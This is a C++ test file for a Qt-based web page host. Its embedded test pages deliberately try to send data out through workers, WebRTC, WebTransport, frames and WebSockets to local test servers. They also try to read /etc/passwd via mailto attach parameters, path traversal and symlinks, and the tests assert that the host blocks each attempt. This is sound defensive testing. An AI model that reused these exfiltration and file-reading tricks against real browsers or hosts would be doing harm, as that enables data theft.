// A hostile page in the web movie host tries every way out a browser offers beyond the page's own
// requests: workers of every kind, a frame and WebRTC towards servers of the test, addresses opened
// without the user's click on them, and files outside the book that a call of the window names. None
// of it arrives; what the book needs (its own files, a link the user clicks) still works.
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <QCoreApplication>
#include <QJsonDocument>
#include <QJsonObject>
#include <QKeyEvent>
#include <QMouseEvent>
#include <filesystem>
#include <memory>
#include <string>

#include "local_http_server.h"
#include "model/NymLog.h"
#include "model/uPathGetter.h"
#include "qt/WebMovieHost.h"
#include "web_host_fixture.h"

namespace fs = std::filesystem;

namespace {

using webhost::Seen;

// A UDP socket of the test on 127.0.0.1 that counts the datagrams sent to it.
class UdpSink {
 public:
  UdpSink() {
    fd_ = ::socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC | SOCK_NONBLOCK, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t size = sizeof address;
    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&address), size) != 0 ||
        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &size) != 0)
      ADD_FAILURE() << "no UDP socket on 127.0.0.1";
    port_ = ntohs(address.sin_port);
  }
  ~UdpSink() {
    if (fd_ >= 0) ::close(fd_);
  }
  int Port() const { return port_; }
  // Datagrams that arrived so far (a datagram sent on loopback is queued here before its send returns).
  int Received() {
    char buffer[2048];
    while (::recv(fd_, buffer, sizeof buffer, 0) >= 0) ++received_;
    return received_;
  }

 private:
  int fd_ = -1;
  int port_ = 0;
  int received_ = 0;
};

class WebHostWaysOutTest : public webhost::WebMovieHostTest {
 protected:
  void SetUp() override {
    webhost::WebMovieHostTest::SetUp();
    InitializeAppLog();
  }
  void TearDown() override {
    control_.reset();
    FinalizeAppLog();
    webhost::WebMovieHostTest::TearDown();
  }
  // The editor page `html` in the control, loaded and reporting.
  void Show(const char* html) {
    testenv::WriteFile(testenv::Home() / "res/editor/index.html", html);
    control_ = std::make_unique<TShockwaveFlashEx>();
    Play(*control_, seen_, "PageEditor.swf");
    ASSERT_TRUE(RunEventsUntil([&] { return !seen_.calls.empty(); }));
  }
  // The page's one "results" report, as a JSON object.
  QJsonObject Results() {
    const auto reported = [&] {
      for (const auto& [command, argument] : seen_.commands)
        if (command == "results") return argument;
      return std::string();
    };
    EXPECT_TRUE(RunEventsUntil([&] { return !reported().empty(); })) << "the page reported nothing";
    return QJsonDocument::fromJson(QByteArray::fromStdString(reported())).object();
  }
  bool LogHas(const std::string& text) const {
    return AppLog && testenv::ReadFile(AppLog->FileName()).find(text) != std::string::npos;
  }

  std::unique_ptr<TShockwaveFlashEx> control_;
  Seen seen_;
};

// Each way out reports "answered" or "failed" (or what it found); the servers of the test are the judges.
const char* kWaysOutPage = R"HTML(<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body><script>
// The frame's two ways are not waited for: the frame itself is refused, so its script never runs.
var results = {}, wanted = 9, sent = false;
function done(key, value) {
  if (key in results) return;
  results[key] = value;
  var counted = Object.keys(results).filter(function (k) { return k.indexOf("frame ") !== 0; });
  if (!sent && counted.length === wanted) {
    sent = true;
    TurnleafHost.fsCommand("results", JSON.stringify(results));
  }
}
function attempt(key, promise) {
  promise.then(function () { done(key, "answered"); }, function () { done(key, "failed"); });
}
function connect(url) {
  return new Promise(function (resolve, reject) {
    var socket = new WebSocket(url);
    socket.onopen = resolve;
    socket.onerror = reject;
  });
}
function script(body, values) {
  var text = "var BASE = " + JSON.stringify(values.base) + ", WS = " + JSON.stringify(values.ws) + ";\n" +
             "var connect = " + connect + ";\n(" + body + ")();";
  return URL.createObjectURL(new Blob([text], { type: "text/javascript" }));
}
// A shared worker is given the book file the page read and tries to send it out.
function sharedWorkerBody() {
  onconnect = function (e) {
    var port = e.ports[0];
    function report(key, promise) {
      promise.then(function () { port.postMessage([key, "answered"]); },
                   function () { port.postMessage([key, "failed"]); });
    }
    port.onmessage = function (m) {
      report("shared fetch", fetch(BASE + "/shared-fetch"));
      report("shared send", fetch(BASE + "/shared-send", { method: "POST", body: m.data }));
      report("shared websocket", connect(WS + "/shared-websocket?" + encodeURIComponent(m.data.slice(0, 40))));
      try {
        importScripts(BASE + "/shared-import.js");
        port.postMessage(["shared import", "answered"]);
      } catch (x) {
        port.postMessage(["shared import", "failed"]);
      }
    };
  };
}
function dedicatedWorkerBody() {
  fetch(BASE + "/dedicated-fetch").then(function () { postMessage("answered"); }, function () { postMessage("failed"); });
}
function frameBody(base, ws) {
  function report(key, promise) {
    promise.then(function () { parent.postMessage([key, "answered"], "*"); },
                 function () { parent.postMessage([key, "failed"], "*"); });
  }
  report("frame fetch", fetch(base + "/frame-fetch"));
  report("frame websocket", new Promise(function (resolve, reject) {
    var socket = new WebSocket(ws + "/frame-websocket");
    socket.onopen = resolve;
    socket.onerror = reject;
  }));
}
window.Turnleaf = { bridge: { callFunction: function (r) {
  var a = JSON.parse(r);
  var values = { base: "http://127.0.0.1:" + a.port, ws: "ws://127.0.0.1:" + a.port };

  var own = new XMLHttpRequest();
  own.open("GET", location.href);
  own.onload = function () { done("page reads its own file", own.responseText.length > 0 ? "read" : "empty"); shared(own.responseText); };
  own.onerror = function () { done("page reads its own file", "failed"); shared("the page"); };
  own.send();
  function shared(book) {
    try {
      var worker = new SharedWorker(script(sharedWorkerBody, values));
      worker.port.onmessage = function (e) { done(e.data[0], e.data[1]); };
      worker.port.start();
      worker.port.postMessage(book);
    } catch (e) {
      ["shared fetch", "shared send", "shared websocket", "shared import"].forEach(function (k) { done(k, "not started"); });
    }
  }

  try {
    var dedicated = new Worker(script(dedicatedWorkerBody, values));
    dedicated.onmessage = function (e) { done("dedicated fetch", e.data); };
    dedicated.onerror = function () { done("dedicated fetch", "not started"); };
  } catch (e) { done("dedicated fetch", "not started"); }

  if (navigator.serviceWorker) attempt("service worker", navigator.serviceWorker.register("sw.js"));
  else done("service worker", "failed");

  try {
    var peer = new RTCPeerConnection({ iceServers: [
      { urls: "stun:127.0.0.1:" + a.udp },
      { urls: "turn:127.0.0.1:" + a.udp + "?transport=udp", username: "u", credential: "p" },
      { urls: "turn:127.0.0.1:" + a.port + "?transport=tcp", username: "u", credential: "p" }] });
    var candidates = 0;
    peer.onicecandidate = function (e) { if (e.candidate) candidates++; else done("webrtc", candidates + " candidates"); };
    peer.createDataChannel("x");
    peer.createOffer().then(function (o) { return peer.setLocalDescription(o); }).catch(function () { done("webrtc", "failed"); });
  } catch (e) { done("webrtc", "failed"); }

  try {
    if (typeof WebTransport !== "function") throw new Error("none");
    attempt("webtransport", new WebTransport("https://127.0.0.1:" + a.udp + "/").ready);
  } catch (e) { done("webtransport", "failed"); }

  window.addEventListener("message", function (e) { if (e.data && e.data[0]) done(e.data[0], e.data[1]); });
  var frame = document.createElement("iframe");
  frame.srcdoc = "<script>(" + frameBody + ")(" + JSON.stringify(values.base) + ", " + JSON.stringify(values.ws) + ");<\/script>";
  document.body.appendChild(frame);
} } };
TurnleafHost.flashCall("ready");
</script></body></html>
)HTML";

TEST_F(WebHostWaysOutTest, WorkersFramesAndWebRtcReachNoServer) {
  testenv::WriteFile(testenv::Home() / "res/editor/sw.js", "self.addEventListener('fetch', function () {});");
  testenv::LocalHttpServer server;
  server.Serve("/shared-import.js", "1;");
  UdpSink udp;
  Show(kWaysOutPage);
  control_->CallFunction("{\"port\": " + std::to_string(server.Port()) + ", \"udp\": " + std::to_string(udp.Port()) +
                         "}");
  const QJsonObject results = Results();
  const std::string text = QJsonDocument(results).toJson(QJsonDocument::Compact).toStdString();
  // Every attempt has ended; whatever reached a server has arrived there by now.
  EXPECT_EQ(server.Requests(), 0) << text;
  EXPECT_EQ(udp.Received(), 0) << text;
  EXPECT_GE(results.size(), 9) << text;
  EXPECT_TRUE(LogHas("a frame of the page was refused: about:srcdoc")) << text;
  for (auto it = results.begin(); it != results.end(); ++it) {
    if (it.key() != "page reads its own file" && it.key() != "webrtc") {
      EXPECT_NE(it.value().toString(), QStringLiteral("answered")) << it.key().toStdString();
    }
  }
  EXPECT_EQ(results.value("service worker").toString(), QStringLiteral("failed"));
  // The book's own files are still read.
  EXPECT_EQ(results.value("page reads its own file").toString(), QStringLiteral("read"));
}

// Links of every kind the reader makes: a mail link opening a new window, a web link and a mail link
// in the page, an element naming its address that opens it by script; a spot that is no link, whose script opens an
// address all the same; a script that makes and clicks a link of its own after a key, and one that
// sends the page elsewhere on a timer.
const char* kLinkPage = R"HTML(<!DOCTYPE html>
<html><head><meta charset="utf-8"><style>
html,body{margin:0;height:100%} .spot{position:absolute;width:200px;height:100px;display:block}
</style></head><body>
<a id="mail" class="spot" style="left:0;top:0;background:#c02020" target="_blank"
   href="mailto:reader@example.com?attach=/etc/passwd&amp;subject=Hi"></a>
<a id="web" class="spot" style="left:200px;top:0;background:#2020c0" href="https://example.com/clicked"></a>
<div id="reader" class="spot" style="left:0;top:100px;background:#20c020" data-link="https://example.com/reader"></div>
<div id="plain" class="spot" style="left:200px;top:100px;background:#c0c020"></div>
<a id="share" class="spot" style="left:0;top:200px;background:#c020c0" href="mailto:share@example.com?attach=/etc/passwd&amp;body=x"></a>
<a id="escaped" class="spot" style="left:200px;top:200px;background:#20c0c0"
   href="mailto:escaped@example.com?subject=B&amp;%61ttach=/etc/passwd&amp;body=b"></a>
<script>
document.getElementById("reader").addEventListener("click", function () {
  window.open("https://example.com/reader", "_blank", "noopener");
});
document.getElementById("plain").addEventListener("click", function () { window.open("https://example.com/plain"); });
document.getElementById("mail").addEventListener("click", function () {
  setTimeout(function () { location.href = "https://example.com/timer"; }, 0);
});
document.addEventListener("keydown", function () {
  var a = document.createElement("a");
  a.href = "https://example.com/scripted";
  a.target = "_blank";
  document.body.appendChild(a);
  a.click();
  setTimeout(function () { location.href = "https://example.com/after-key"; }, 0);
});
window.Turnleaf = { bridge: { callFunction: function () {} } };
TurnleafHost.flashCall("ready");
</script></body></html>
)HTML";

TEST_F(WebHostWaysOutTest, ALinkOpensOnlyWhenTheUsersClickLandedOnIt) {
  Show(kLinkPage);
  QWidget* input = control_->WebView()->focusProxy();
  ASSERT_NE(input, nullptr);
  control_->activateWindow();
  input->setFocus();
  ASSERT_TRUE(RunEventsUntil([&] { return input->hasFocus(); }));
  const auto click = [&](QPoint at) {
    for (QEvent::Type type : {QEvent::MouseButtonPress, QEvent::MouseButtonRelease}) {
      QMouseEvent event(type, QPointF(at), input->mapToGlobal(QPointF(at)), Qt::LeftButton,
                        type == QEvent::MouseButtonRelease ? Qt::NoButton : Qt::LeftButton, Qt::NoModifier);
      QCoreApplication::sendEvent(input, &event);
    }
  };

  // A key, then the page's own click on a link it made and a move it started: neither opens.
  for (QEvent::Type type : {QEvent::KeyPress, QEvent::KeyRelease}) {
    QKeyEvent event(type, Qt::Key_Space, Qt::NoModifier, QStringLiteral(" "));
    QCoreApplication::sendEvent(input, &event);
  }
  ASSERT_TRUE(RunEventsUntil([&] { return LogHas("example.com/scripted") && LogHas("example.com/after-key"); }));
  // A click on the mail link opens it (without the attachment); the page's timer after it does not.
  click({100, 50});
  ASSERT_TRUE(RunEventsUntil([&] { return !Opened().empty() && LogHas("example.com/timer"); }));
  // A web link, and an element that names its address.
  click({300, 50});
  ASSERT_TRUE(RunEventsUntil([&] { return Opened().find("example.com/clicked") != std::string::npos; }));
  click({100, 150});
  ASSERT_TRUE(RunEventsUntil([&] { return Opened().find("example.com/reader") != std::string::npos; }));
  click({100, 250});  // the mail link in the page
  ASSERT_TRUE(RunEventsUntil([&] { return Opened().find("share@") != std::string::npos; }));
  // A mail link with an escaped letter is the address clicked, whatever form the engine hands it in.
  click({300, 250});
  ASSERT_TRUE(RunEventsUntil([&] { return Opened().find("escaped@") != std::string::npos || LogHas("escaped@"); }));
  // A click on a spot that is no link: what its script opens is refused.
  click({300, 150});
  ASSERT_TRUE(RunEventsUntil([&] { return LogHas("example.com/plain"); }));
  EXPECT_EQ(Opened(),
            "mailto:reader@example.com?subject=Hi\n"
            "https://example.com/clicked\n"
            "https://example.com/reader\n"
            "mailto:share@example.com?body=x\n"
            "mailto:escaped@example.com?subject=B&body=b\n");
}

// Frames whose document comes with the page (srcdoc, about:) make no request for the page's rules to
// refuse; they are refused as every other frame is, and their scripts never run.
const char* kInlineFramesPage = R"HTML(<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body><script>
var ran = [];
window.addEventListener("message", function (e) {
  ran.push(String(e.data));
  TurnleafHost.fsCommand("ran", ran.join(","));
});
window.Turnleaf = { bridge: { callFunction: function () {
  new MutationObserver(function () {
    TurnleafHost.fsCommand("frames", String(document.querySelectorAll("iframe").length));
  }).observe(document.body, { childList: true });
  var inline = document.createElement("iframe");
  inline.srcdoc = "<script>parent.postMessage('srcdoc', '*');<\/script>";
  document.body.appendChild(inline);
  var blank = document.createElement("iframe");
  blank.src = "about:blank#turnleaf-frame";
  document.body.appendChild(blank);
} } };
TurnleafHost.flashCall("ready");
</script></body></html>
)HTML";

TEST_F(WebHostWaysOutTest, FramesWithTheirDocumentInThePageAreRefused) {
  Show(kInlineFramesPage);
  control_->CallFunction("go");
  const auto said = [&](const std::string& command, const std::string& argument) {
    for (const auto& [c, a] : seen_.commands)
      if (c == command && (argument.empty() || a == argument)) return true;
    return false;
  };
  // Both frames are refused (or a script of theirs ran, which ends the wait too).
  const auto refused = [&] {
    return LogHas("a frame of the page was refused: about:srcdoc") &&
           LogHas("a frame of the page was refused: about:blank#turnleaf-frame");
  };
  EXPECT_TRUE(RunEventsUntil([&] { return refused() || said("ran", ""); }, "the frames refused"))
      << testenv::ReadFile(AppLog->FileName());
  EXPECT_FALSE(said("ran", ""));
  // They are taken out of the page, and nothing of them runs later either.
  EXPECT_TRUE(RunEventsUntil([&] { return said("frames", "0") || said("ran", ""); }, "the frames taken out"));
  EXPECT_FALSE(said("ran", ""));
}

// A page's script error is logged as the page wrote it: its backslashes are text, not path separators.
const char* kScriptErrorPage = R"HTML(<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body><script>
window.Turnleaf = { bridge: { callFunction: function () {
  setTimeout(function () { throw new Error("unexpected token '\\u00e9' in \"a\\tb\""); }, 0);
} } };
TurnleafHost.flashCall("ready");
</script></body></html>
)HTML";

TEST_F(WebHostWaysOutTest, AScriptErrorIsLoggedAsThePageWroteIt) {
  Show(kScriptErrorPage);
  control_->CallFunction("go");
  EXPECT_TRUE(RunEventsUntil([&] { return LogHas("script error: "); }, "the script error in the log"));
  EXPECT_TRUE(LogHas("script error: Uncaught Error: unexpected token '\\u00e9' in \"a\\tb\""))
      << testenv::ReadFile(AppLog->FileName());
}

// The page editor reads its own page and the book's folders (the working folder); the files a call
// of the window names elsewhere, by a full path or through "..", stay closed, as does a link out of
// the working folder.
const char* kReadingPage = R"HTML(<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body><script>
window.Turnleaf = { bridge: { callFunction: function (r) {
  if (r.charAt(0) !== "{") return;  // the window's command, which only names files
  var paths = JSON.parse(r), results = {}, left = Object.keys(paths).length;
  Object.keys(paths).forEach(function (key) {
    var x = new XMLHttpRequest();
    x.open("GET", location.origin + paths[key]);
    x.onload = function () { finish(key, x.status === 200 ? "read " + x.responseText : "failed"); };
    x.onerror = function () { finish(key, "failed"); };
    x.send();
  });
  function finish(key, value) {
    results[key] = value;
    if (--left === 0) TurnleafHost.fsCommand("results", JSON.stringify(results));
  }
} } };
TurnleafHost.flashCall("ready");
</script></body></html>
)HTML";

TEST_F(WebHostWaysOutTest, TheEditorReadsOnlyTheBooksFoldersWhateverACallNames) {
  const fs::path work = platform::ToNativePath(GetWorkFolder(true));
  const fs::path inside = work / "files" / "res" / "pages" / "inside.txt";
  const fs::path secret = testenv::Home() / "secret.txt";  // beside the working folder
  testenv::WriteFile(inside, "inside");
  testenv::WriteFile(secret, "secret");
  fs::create_symlink(secret, work / "out.txt");
  Show(kReadingPage);
  const std::string passwd = "/etc/passwd";
  const std::string dotdot = (work / ".." / "secret.txt").string();
  const auto xml = [](const std::string& text) {
    std::string out;
    for (char c : text) out += c == '<' ? "&lt;" : c == '>' ? "&gt;" : c == '&' ? "&amp;" : std::string(1, c);
    return out;
  };
  // The window's command names the files in the page XML, as attributes of any element and as arguments.
  control_->CallFunction("<invoke name=\"d_loadPDFPage\" returntype=\"xml\"><arguments><string>" +
                         xml("<page><link url=\"" + passwd + "\" x=\"0\"/><img src=\"" + dotdot + "\"/><txt url=\"" +
                             (work / "out.txt").string() + "\"/></page>") +
                         "</string><string>" + xml(dotdot) + "</string><string>" + passwd +
                         "</string></arguments></invoke>");
  const auto path = [](const fs::path& file) { return QString::fromStdString(file.string()); };
  QJsonObject paths{{"passwd", QString::fromStdString(passwd)},
                    {"dotdot", path(work / ".." / "secret.txt")},
                    {"link out", path(work / "out.txt")},
                    {"inside", path(inside)},
                    {"own page", path(testenv::Home() / "res/editor/index.html")}};
  control_->CallFunction(QJsonDocument(paths).toJson(QJsonDocument::Compact).toStdString());
  const QJsonObject results = Results();
  const std::string text = QJsonDocument(results).toJson(QJsonDocument::Compact).toStdString();
  for (const char* closed : {"passwd", "dotdot", "link out"})
    EXPECT_EQ(results.value(closed).toString(), QStringLiteral("failed")) << closed << " in " << text;
  EXPECT_EQ(results.value("inside").toString(), QStringLiteral("read inside")) << text;
  EXPECT_TRUE(results.value("own page").toString().startsWith(QStringLiteral("read "))) << text;
}

}  // namespace
